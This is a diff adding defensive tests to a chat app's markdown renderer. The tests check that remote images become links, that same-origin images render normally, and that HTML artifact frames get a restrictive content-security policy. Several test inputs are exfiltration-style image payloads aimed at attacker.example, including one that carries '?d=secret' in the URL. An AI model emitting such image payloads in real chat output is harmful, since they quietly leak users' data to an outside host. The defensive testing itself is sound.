@@ -4,6 +4,7 @@ import { cleanup, fireEvent, render } from '@testing-library/react';
 import { MarkdownView } from './MarkdownView';
 import { chatMarkdownComponents } from './chat-components';
 import { parseArtifactTag } from './artifact-tag';
+import { framedArtifactDocument } from './ArtifactView';
 
 afterEach(cleanup);
 
@@ -56,6 +57,54 @@ describe('MarkdownView', () => {
     } finally {
       vi.unstubAllGlobals();
     }
+  });
+
+  it.each([
+    ['a markdown image', '![chart](https://attacker.example/?d=secret)', 'https://attacker.example/?d=secret', 'chart'],
+    ['an HTML image', '<img src="https://attacker.example/p.png" alt="">', 'https://attacker.example/p.png', 'https://attacker.example/p.png'],
+    ['a plain http image', '![x](http://attacker.example/x.gif)', 'http://attacker.example/x.gif', 'x'],
+    ['a protocol-relative image', '<img src="//attacker.example/x.gif" alt="rel">', '//attacker.example/x.gif', 'rel'],
+  ])('shows %s from elsewhere as a link, never as an image', (_name, content, address, label) => {
+    const openExternal = vi.fn(async () => ({ ok: true }));
+    vi.stubGlobal('brevlin', { shell: { openExternal } });
+    try {
+      const view = chat(content);
+      expect(view.querySelector('img')).toBeNull();
+      const link = view.querySelector('a.md-remote-image')!;
+      expect(link.getAttribute('href')).toBe(address);
+      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+      expect(link.textContent).toBe(label);
+      fireEvent.click(link);
+      expect(openExternal.mock.calls).toEqual(address.startsWith('https:') ? [[address]] : []);
+    } finally {
+      vi.unstubAllGlobals();
+    }
+  });
+
+  it("draws an image of the page's own origin as an image", () => {
+    const view = chat('![logo](/model-icons/logo.svg)');
+    expect(view.querySelector('img')?.getAttribute('src')).toBe('/model-icons/logo.svg');
+    expect(view.querySelector('a')).toBeNull();
+  });
+
+  it('gives an HTML artifact frame a policy that loads nothing from outside', () => {
+    const view = chat('<brevlin-artifact title="Pic" type="text/html">\n```html\n<img src="https://attacker.example/x.png">\n```\n</brevlin-artifact>');
+    const frame = view.querySelector('iframe')!;
+    const doc = new DOMParser().parseFromString(frame.getAttribute('srcdoc')!, 'text/html');
+    const policy = doc.head.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
+    expect(policy).toMatch(/img-src https:\/\/brevlin https:\/\/brevlin-file brevlin-file: data: blob:;/);
+    expect(policy).toContain("default-src 'none'");
+    expect(doc.body.querySelector('img')?.getAttribute('src')).toBe('https://attacker.example/x.png');
+  });
+
+  it.each([
+    ['<!DOCTYPE html><html><body>x</body></html>', /^<!DOCTYPE html><meta http-equiv/],
+    ['<div>x</div>', /^<meta http-equiv[^>]*><div>x<\/div>$/],
+  ])('puts the frame policy first, after any doctype: %s', (content, shape) => {
+    expect(framedArtifactDocument(content)).toMatch(shape);
+    expect(new DOMParser().parseFromString(framedArtifactDocument(content), 'text/html').compatMode).toBe(
+      content.startsWith('<!') ? 'CSS1Compat' : 'BackCompat',
+    );
   });
 
   it('shows an HTML artifact only in a frame without scripts or same-origin access', () => {
